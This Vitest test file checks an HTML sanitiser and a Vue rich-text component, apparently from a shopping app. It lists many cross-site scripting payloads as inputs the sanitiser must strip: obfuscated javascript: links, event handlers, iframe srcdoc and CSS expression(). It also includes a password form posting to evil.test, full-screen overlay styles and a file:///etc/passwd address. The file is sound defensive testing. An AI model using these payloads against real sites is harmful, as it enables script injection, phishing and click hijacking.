// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { mount } from '@vue/test-utils'
import { sanitizeHtml } from './sanitize'
import RichText from '@/components/RichText.vue'

/** the sanitised HTML, parsed back, so that tests look at elements and attributes */
function parse(html: string): HTMLElement {
  // Parsing the result resolves entities and letter case in tag names, so the checks see what a
  // browser would act on rather than how it was spelled. The box is never attached to the
  // document.
  const box = document.createElement('div')
  box.innerHTML = sanitizeHtml(html)
  return box
}

/**
 * Each attribute becomes "name=value", so a pattern anchored at the start tests the name and an
 * unanchored one tests the value as well.
 */
function allAttributes(box: HTMLElement): string[] {
  return [...box.querySelectorAll('*')].flatMap(el => [...el.attributes].map(a => `${a.name}=${a.value}`))
}

describe('sanitizeHtml', () => {
  // Rows hold only a label and the markup; the same checks run on all of them, so a new row needs
  // no expected output. Several rows are one link in different spellings, because browsers ignore
  // case, leading blanks and tabs in a scheme and decode entities such as &#58; to ":".
  it.each([
    ['a script tag', '<p>hi</p><script>alert(1)</script>'],
    ['a script tag in upper case, split over lines', '<SCRIPT\n>alert(1)</SCRIPT>'],
    ['an image with onerror', '<img src=x onerror="alert(1)">'],
    ['a handler on ordinary text', '<p onclick="alert(1)" onmouseover=alert(1)>hi</p>'],
    ['a javascript: link', '<a href="javascript:alert(1)">tap</a>'],
    ['a javascript: link with case, spaces and entities', '<a href=" JaVaScRiPt&#58;alert(1)">tap</a>'],
    ['a javascript: link spelled with entities', '<a href="&#106;&#97;vascript:alert(1)">tap</a>'],
    ['a javascript: link with a tab inside', '<a href="java\tscript:alert(1)">tap</a>'],
    ['a vbscript: link', '<a href="vbscript:msgbox(1)">tap</a>'],
    ['a data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">tap</a>'],
    ['an image whose src is an HTML data: address', '<img src="data:text/html,<script>alert(1)</script>">'],
    ['an image whose src is javascript:', '<img src="javascript:alert(1)">'],
    ['svg with onload', '<svg onload="alert(1)"><circle r="4"/></svg>'],
    ['an iframe', '<iframe src="https://evil.test/"></iframe>'],
    ['an iframe with srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
    ['object and embed', '<object data="https://evil.test/x.swf"></object><embed src="https://evil.test/x.swf">'],
    ['a style element', '<style>body{background:url(javascript:alert(1))}</style><p>x</p>'],
    ['script in a style attribute', '<p style="background:url(javascript:alert(1))">x</p>'],
    ['an old expression() in a style attribute', '<p style="width:expression(alert(1))">x</p>'],
    ['escaped script in a style attribute', '<p style="background:u\\72l(jav\\61script:alert(1))">x</p>'],
    ['a form posting elsewhere', '<form action="https://evil.test/steal"><input name="pw"><button>登陆</button></form>'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
    ['a base address', '<base href="https://evil.test/"><a href="/x">x</a>'],
    ['markup smuggled through a comment', '<!--<img src=x onerror=alert(1)>--><p>x</p>'],
    ['a broken-up tag', '<img src=x onerror=alert(1)//'],
  ])('removes %s', (_name, hostile) => {
    const box = parse(hostile)
    // The elements themselves must be gone, not merely emptied. Form controls are listed too,
    // since a lone input or button could still pose as part of the app.
    expect(box.querySelector('script, style, iframe, object, embed, form, input, button, svg, meta, base')).toBeNull()
    for (const attr of allAttributes(box)) {
      // Catches every handler by its prefix, so the check does not depend on a list of event
      // names.
      expect(attr).not.toMatch(/^on/i)
      expect(attr).not.toMatch(/javascript|vbscript|expression|data:text/i)
      expect(attr).not.toMatch(/^srcdoc=/)
    }
    // any link left behind is a web address
    for (const a of box.querySelectorAll('[href]')) expect(a.getAttribute('href')).toMatch(/^https?:\/\//)
  })

  it.each([
    ['paragraphs and line breaks', '<p>第一段<br>下一行</p><p>第二段</p>'],
    ['emphasis', '<p><strong>粗</strong><em>斜</em><b>b</b><i>i</i><u>u</u></p>'],
    ['spans and divs with harmless styling', '<div style="text-align: center;"><span style="color: rgb(255, 0, 0); font-size: 16px;">红字</span></div>'],
    ['lists', '<ul><li>一</li><li>二</li></ul><ol><li>三</li></ol>'],
    ['headings', '<h1>一</h1><h2>二</h2><h3>三</h3><h4>四</h4><h5>五</h5><h6>六</h6>'],
    ['a table', '<table><thead><tr><th>品名</th></tr></thead><tbody><tr><td colspan="2">土豆</td></tr></tbody></table>'],
  ])('keeps %s as they are', (_name, benign) => {
    // Compares the exact text, so nothing may be reordered or respaced. Rows must therefore be
    // written the way a parser writes them out again: lower-case tags, and a table with its tbody
    // spelled out, because the parser would add a missing one.
    expect(sanitizeHtml(benign)).toBe(benign)
  })

  // The third entry is the exact style that must remain, null when no declaration survives.
  // Declarations are judged one by one: in the first row position, offsets, height and layer order
  // go while width:100% stays. A semicolon splits even inside quotes, so the font name holding
  // "position:fixed" is cut down to "font-family:'a".
  it.each([
    [
      'a fixed layer over the whole page, made a link',
      '<a href="https://evil.test/" style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999">x</a>',
      'width:100%',
    ],
    ['absolute positioning, spaced and in capitals', '<div style="color:red; POSITION : Absolute ; inset:0">x</div>', 'color:red'],
    ['fixed positioning marked important', '<div style="position:fixed !important">x</div>', null],
    ['a background picture', '<p style="background:url(https://evil.test/track.gif)">x</p>', null],
    ['a picture address in capitals after a colour', '<p style="color:blue;background-image:URL( \'https://evil.test/a.png\' )">x</p>', 'color:blue'],
    ['image-set', '<p style="background-image:image-set(\'https://evil.test/a.png\' 1x)">x</p>', null],
    ['-webkit-image-set', '<p style="color:red;background-image:-webkit-image-set(\'https://evil.test/a.png\' 1x)">x</p>', 'color:red'],
    ['a cursor picture', '<p style="cursor:url(https://evil.test/c.cur),auto">x</p>', null],
    ['a list-marker picture', '<ul style="list-style:square url(https://evil.test/m.png)"><li>x</li></ul>', null],
    ['a mask through src()', '<p style="mask-image:src(\'https://evil.test/m.svg\')">x</p>', null],
    ['a picture address behind an entity', '<p style="background:url&#40;https://evil.test/a.png)">x</p>', null],
    ['a declaration hidden in a quoted font name', '<p style="font-family:\'a;position:fixed;b\'">x</p>', "font-family:'a"],
    [
      'a relative layer pulled up over the title bar, viewport-sized, made a link',
      '<a href="https://evil.test/" style="position:relative;top:-2000px;left:0;width:100vw;height:100vh;z-index:99999;display:block">x</a>',
      null,
    ],
    ['a sticky layer with a negative offset', '<div style="position:sticky;top:-500px;z-index:9999;color:red">x</div>', 'color:red'],
    ['a transform moving the text up', '<div style="transform:translate(0,-900px) scale(9);color:red">x</div>', 'color:red'],
    ['the single transform properties', '<div style="translate:0 -900px;scale:20;rotate:1deg">x</div>', null],
    ['a negative margin', '<div style="margin-top:-800px;text-align:center">x</div>', 'text-align:center'],
    ['a negative margin in a shorthand', '<div style="margin:0 -20px;padding:4px">x</div>', 'padding:4px'],
    ['a negative padding or indent', '<p style="padding:-4px;text-indent:-9999px">x</p>', null],
    ['a width beyond the box', '<div style="width:200%;max-width:100vw">x</div>', null],
    ['a width in pixels, which may be wider than the phone', '<div style="width:2000px">x</div>', null],
    ['a height, an inset and a layer order', '<div style="height:100vh;inset:0;z-index:9;color:red">x</div>', 'color:red'],
    ['a function in a value that is no colour', '<p style="color:var(--syxc-brand);font-size:calc(100vh)">x</p>', null],
    ['a display or float that takes the text out of its flow', '<p style="display:fixed;float:left;clip-path:none">x</p>', null],
  ])('drops from a style %s', (_name, hostile, style) => {
    // Takes the first match in document order, which is the outer element carrying the style; for
    // the list row that is the ul, not its li.
    const el = parse(hostile).querySelector('a, div, p, ul')!
    // null means the attribute itself is absent; an empty style="" would fail.
    expect(el.getAttribute('style')).toBe(style)
  })

  // Styles are not the only way to cover the page: a class name from the server would pick up
  // rules the app already ships. The link keeps its address, so only the class is affected.
  it('drops classes, which could lend a link the app’s own full-screen layers', () => {
    const a = parse('<a href="https://evil.test/" class="van-overlay page-frame">x</a>').querySelector('a')!
    expect(a.hasAttribute('class')).toBe(false)
    expect(a.getAttribute('href')).toBe('https://evil.test/')
  })

  it('keeps the properties of an ordinary style as they are, and nothing else', () => {
    // Covers what the filter must let through, including rgba() as a colour, a quoted font name,
    // zero and positive margins, and !important on a permitted value.
    const html =
      "<p style=\"text-align: center; line-height: 1.8; color: #333; background-color: rgba(255, 0, 0, 0.1); font: italic 15px/1.5 '宋体', serif; " +
      'text-decoration: underline; margin: 0 0 10px; padding-left: 2em; width: 50%; max-width: 100% !important;">说明</p>'
    expect(sanitizeHtml(html)).toBe(html)
    // Once a declaration is dropped, the rest is joined again from its pieces: "position:
    // relative" goes, and " color: #333" keeps its leading blank but loses the final semicolon.
    // The untouched style above keeps its own.
    expect(parse('<p style="position: relative; color: #333;">说明</p>').querySelector('p')!.getAttribute('style')).toBe(' color: #333')
  })

  it.each([
    ['https', 'https://img.shop.test/a.jpg'],
    ['http', 'http://img.shop.test/a.jpg'],
    ['root-relative', '/static/logo.png'],
    ['inline picture', 'data:image/png;base64,iVBORw0KGgo='],
  ])('keeps a picture with a %s address and fits it to the phone', (_name, src) => {
    // The width attribute of 800 would overflow a phone. The added max-width limits it to the box,
    // and height:auto keeps the proportions when it shrinks.
    const img = parse(`<p><img src="${src}" alt="图" width="800"></p>`).querySelector('img')!
    expect(img.getAttribute('src')).toBe(src)
    expect(img.getAttribute('alt')).toBe('图')
    expect(img.getAttribute('style')).toBe('max-width:100%;height:auto')
  })

  // In CSS the later of two equal declarations wins, so the fitting rules must come last. A width
  // of 50% is kept in front of them, while 900px is already removed by the style filter and leaves
  // the fitting rules alone.
  it('fits a picture after its own style, so a wide style cannot win', () => {
    const img = parse('<img src="https://img.shop.test/a.jpg" style="width: 50%;">').querySelector('img')!
    expect(img.getAttribute('style')).toBe('width: 50%;max-width:100%;height:auto')
    expect(parse('<img src="https://img.shop.test/a.jpg" style="width: 900px;">').querySelector('img')!.getAttribute('style')).toBe(
      'max-width:100%;height:auto',
    )
  })

  // "//" starts with a slash like a root-relative address but names another host, so a test for a
  // leading "/" alone would let it through.
  it.each([
    ['protocol-relative', '//evil.test/a.jpg'],
    ['file', 'file:///etc/passwd'],
  ])('drops a %s picture address', (_name, src) => {
    // The picture element must remain without its address: were it removed altogether, the
    // optional call would give undefined and the expectation would fail.
    expect(parse(`<img src="${src}">`).querySelector('img')?.hasAttribute('src')).toBe(false)
  })

  // The server's "_self" would load the other site in place of the app, so the target is
  // overwritten rather than filled in when missing. With noopener the opened page gets no handle
  // on the app's window, and noreferrer keeps the app's address from being sent along.
  it('makes web links open apart from the app, whatever target the server gave', () => {
    const a = parse('<a href="https://news.shop.test/a?id=1&amp;x=2" target="_self">看看</a>').querySelector('a')!
    expect(a.getAttribute('href')).toBe('https://news.shop.test/a?id=1&x=2')
    expect(a.getAttribute('target')).toBe('_blank')
    expect(a.getAttribute('rel')).toBe('noopener noreferrer')
  })

  // Links are held to a stricter rule than pictures: a root-relative address is kept for a picture
  // but dropped for a link. The target goes as well, since it is set only together with a web
  // address.
  it.each(['mailto:a@shop.test', 'tel:10086', '/pages/main', '#top'])('keeps the text but not the address of a link to %s', href => {
    const a = parse(`<a href="${href}">联系</a>`).querySelector('a')!
    expect(a.textContent).toBe('联系')
    expect(a.hasAttribute('href')).toBe(false)
    expect(a.hasAttribute('target')).toBe(false)
  })

  // The result is a string in each case, so a caller can pass on a missing server text without
  // checking it first.
  it.each([null, undefined, ''])('gives the empty text for %s', html => {
    expect(sanitizeHtml(html)).toBe('')
  })
})

describe('RichText', () => {
  it('shows the server text sanitised', () => {
    // Mounts the real component, so this fails if it ever shows its html without passing it
    // through the sanitiser, even while the function's own tests still hold.
    const w = mount(RichText, { props: { html: '<p>鲜<img src=x onerror="window.hit=1"></p><script>window.hit=1</script>' } })
    const box = w.element as HTMLElement
    expect(box.querySelector('p')?.textContent).toBe('鲜')
    expect(box.querySelector('script')).toBeNull()
    expect(box.querySelector('img')?.hasAttribute('onerror')).toBe(false)
    w.unmount()
  })

  // Goes from text to null to another text on one mounted component. A result worked out only once
  // at mounting would leave the first paragraph standing.
  it('follows a changed text and shows nothing for none', async () => {
    const w = mount(RichText, { props: { html: '<p>一</p>' } })
    // Vue updates the page after the property change, not during it, so the change must be awaited
    // before the content is read.
    await w.setProps({ html: null })
    expect(w.element.innerHTML).toBe('')
    await w.setProps({ html: '<p>二</p>' })
    expect(w.element.innerHTML).toBe('<p>二</p>')
    w.unmount()
  })
})
